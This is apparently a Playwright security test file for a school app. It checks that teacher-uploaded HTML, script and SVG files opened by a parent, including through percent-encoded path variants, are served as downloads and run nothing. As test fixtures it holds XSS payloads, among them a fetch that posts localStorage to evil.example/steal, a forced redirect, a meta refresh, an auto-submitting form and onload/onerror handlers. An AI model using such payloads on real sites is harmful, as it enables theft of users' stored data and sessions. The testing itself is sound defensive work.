// What the server hands out beside the app: a page, a script or a drawing a
// teacher uploaded, opened by a signed-in parent from a link in a mail, runs
// nothing and posts nothing, however its address is spelt; a user's build has
// no developer catalogue.
import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { BrowserContext, Download, Page } from 'playwright-core';
import { signedInContext } from './everyScreen';
import { demoForFile, openPage, settled } from './harness';

const demo = demoForFile();
const PASSWORD = 'orvane-demo';

// Each line would leave a trace if it ran with the app's rights: a mark in the
// app's storage, a dialog, a request or a form post to another site, the page moved.
const SCRIPT = [
  'localStorage.setItem("owned", "script");',
  'fetch("https://evil.example/steal", { method: "POST", body: JSON.stringify(localStorage) }).catch(() => {});',
  'alert("owned");',
  'top.location = "https://evil.example/moved";',
].join('\n');
// Each upload gets a folder of its own: the page names the script by the address it got.
const lessonPage = (script: string) => [
  '<!DOCTYPE html><html><head><meta http-equiv="refresh" content="1;url=https://evil.example/refresh"></head><body>',
  `<script src="/files/${script}"></script>`,
  '<script>localStorage.setItem("owned", "inline")</script>',
  '<img src="x" onerror="localStorage.setItem(\'owned\', \'onerror\')">',
  '<form id="f" action="https://evil.example/form" method="post"><input name="q" value="x"></form>',
  '<script>document.getElementById("f").submit()</script>',
  '</body></html>',
].join('\n');
const DRAWING =
  '<svg xmlns="http://www.w3.org/2000/svg" onload="localStorage.setItem(\'owned\', \'svg\')"><script>alert("svg")</script><a href="https://evil.example/svg-link"><rect width="10" height="10"/></a></svg>';

/** Uploads the files as teacher.rania into her first Mathematics folder, the way the app sends them; answers their paths by name. */
async function upload(files: Record<string, string>): Promise<Record<string, string>> {
  const base = demo.server.url;
  const login = await fetch(`${base}/api//mobile/login`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ username: 'teacher.rania', password: PASSWORD, lang: 'en', DeviceID: 'e2e' }),
  });
  const auth = { authorization: `Bearer ${((await login.json()) as { Token: string }).Token}` };
  const folders = await fetch(
    `${base}/api/Mateials/GetSubjectFiles?TeacherID=2002&SemetserID=&EducationalYearID=8&SubjectID=3&GradeID=108&EducationalSystemID=1&GradeBranchID=1&StudentRegistrationID=0&SectionID=0`,
    { headers: auth },
  );
  const folderId = ((await folders.json()) as { FolderID: number }[])[0].FolderID;
  for (const [name, content] of Object.entries(files)) {
    const form = new FormData();
    form.append('', new Blob([content], { type: 'application/octet-stream' }), name);
    form.append('data', JSON.stringify({ FolderID: String(folderId), SchoolDivisionGradeSubjectID: null, SubjectID: null, EmployeeID: null, TeacherID: null, Path: '/userfiles/MediaLibrary/' }));
    const sent = await fetch(`${base}/api//Default/UploadMaterialsFiles`, { method: 'POST', headers: auth, body: form });
    assert.equal(sent.status, 200, `upload of ${name}`);
  }
  const listing = await fetch(`${base}/api//Default/GetFiles?FolderID=${folderId}`, { headers: auth });
  const stored = ((await listing.json()) as { files: { MaterialTitle: string; FilePath: string }[] }).files;
  return Object.fromEntries(Object.keys(files).map((name) => [name, stored.find((f) => f.MaterialTitle === name)?.FilePath ?? '']));
}

interface Traces {
  dialogs: string[];
  elsewhere: string[];
}

async function watch(context: BrowserContext): Promise<Traces> {
  const traces: Traces = { dialogs: [], elsewhere: [] };
  await context.route(/evil\.example/, async (route) => {
    traces.elsewhere.push(`${route.request().method()} ${route.request().url()}`);
    await route.abort();
  });
  const onPage = (page: Page) =>
    page.on('dialog', (d) => {
      traces.dialogs.push(d.message());
      void d.dismiss();
    });
  context.pages().forEach(onPage);
  context.on('page', onPage);
  return traces;
}

/** Opens the address in a new tab of the parent's browser, as a link in a mail does; answers the download it became, if any. */
async function openFromMail(context: BrowserContext, url: string): Promise<{ download?: Download }> {
  const page = await context.newPage();
  const download = page.waitForEvent('download', { timeout: 10000 }).catch(() => undefined);
  // A file that is saved never becomes a page: the navigation is aborted.
  await page.goto(url).catch(() => undefined);
  return { download: await download };
}

test('a page uploaded by a teacher and opened by a parent from a link in a mail runs nothing', async () => {
  await demo.server.reset();
  const helper = (await upload({ 'helper.js': SCRIPT }))['helper.js'];
  const paths = { 'helper.js': helper, ...(await upload({ 'lesson.html': lessonPage(helper), 'drawing.svg': DRAWING })) };
  for (const path of Object.values(paths)) assert.match(path, /^uploads\//);
  const { context, page: app } = await signedInContext(demo.browser, demo.server.url, 'parent.khalid');
  try {
    const traces = await watch(context);
    const encoded = (path: string) => path.split('/').map(encodeURIComponent).join('/');
    // The plain address and the spellings that once slipped past the file rules.
    const spellings = (path: string) => [`/files/${encoded(path)}`, `/api/%66iles/${encoded(path)}`, `/api//%66iles/${encoded(path)}`, `/%61pi/files/${encoded(path)}`, `/api/fil%65s/${encoded(path)}`];
    const saved: string[] = [];
    const wanted: string[] = [];
    for (const [name, path] of Object.entries(paths)) {
      for (const spelling of spellings(path)) {
        wanted.push(`${spelling} as ${name}`);
        const { download } = await openFromMail(context, `${demo.server.url}${spelling}`);
        if (download) saved.push(`${spelling} as ${download.suggestedFilename()}`);
      }
    }
    // Time for a refresh, a late script or a form post to show itself.
    await app.waitForTimeout(1500);
    assert.deepEqual(traces.dialogs, []);
    assert.deepEqual(traces.elsewhere, []);
    assert.equal(await app.evaluate(() => localStorage.getItem('owned')), null);
    assert.equal(new URL(app.url()).origin, demo.server.url);
    await app.getByTestId('nav_view').waitFor();
    // Each is a file to save under its own name, never a page.
    assert.deepEqual(saved, wanted);
  } finally {
    await context.close();
  }
});

test('the page inside the app frames it as a file that runs nothing either', async () => {
  await demo.server.reset();
  const helper = (await upload({ 'helper.js': SCRIPT }))['helper.js'];
  const paths = await upload({ 'framed.html': lessonPage(helper) });
  const { context, page: app } = await signedInContext(demo.browser, demo.server.url, 'parent.khalid');
  try {
    const traces = await watch(context);
    const src = `/api/%66iles/${paths['framed.html'].split('/').map(encodeURIComponent).join('/')}`;
    const download = app.waitForEvent('download', { timeout: 10000 }).catch(() => undefined);
    await app.evaluate((address) => {
      const frame = document.createElement('iframe');
      frame.src = address;
      document.body.appendChild(frame);
    }, src);
    const saved = await download;
    await app.waitForTimeout(1500);
    assert.deepEqual(traces.dialogs, []);
    assert.deepEqual(traces.elsewhere, []);
    assert.equal(await app.evaluate(() => localStorage.getItem('owned')), null);
    assert.equal(saved?.suggestedFilename(), 'framed.html', 'the framed page is saved, not shown');
  } finally {
    await context.close();
  }
});

test('a user\'s build opened with ?catalogue shows the app, not the developer catalogue', async () => {
  for (const address of ['/?catalogue', '/catalogue']) {
    const { page } = await openPage(demo.browser, `${demo.server.url}${address}`);
    await page.getByTestId('guest_home').waitFor({ timeout: 30000 });
    // All the start's code is in: a catalogue would be drawn by now.
    await settled(page);
    assert.equal(await page.getByTestId('cat-date').count(), 0, address);
  }
});
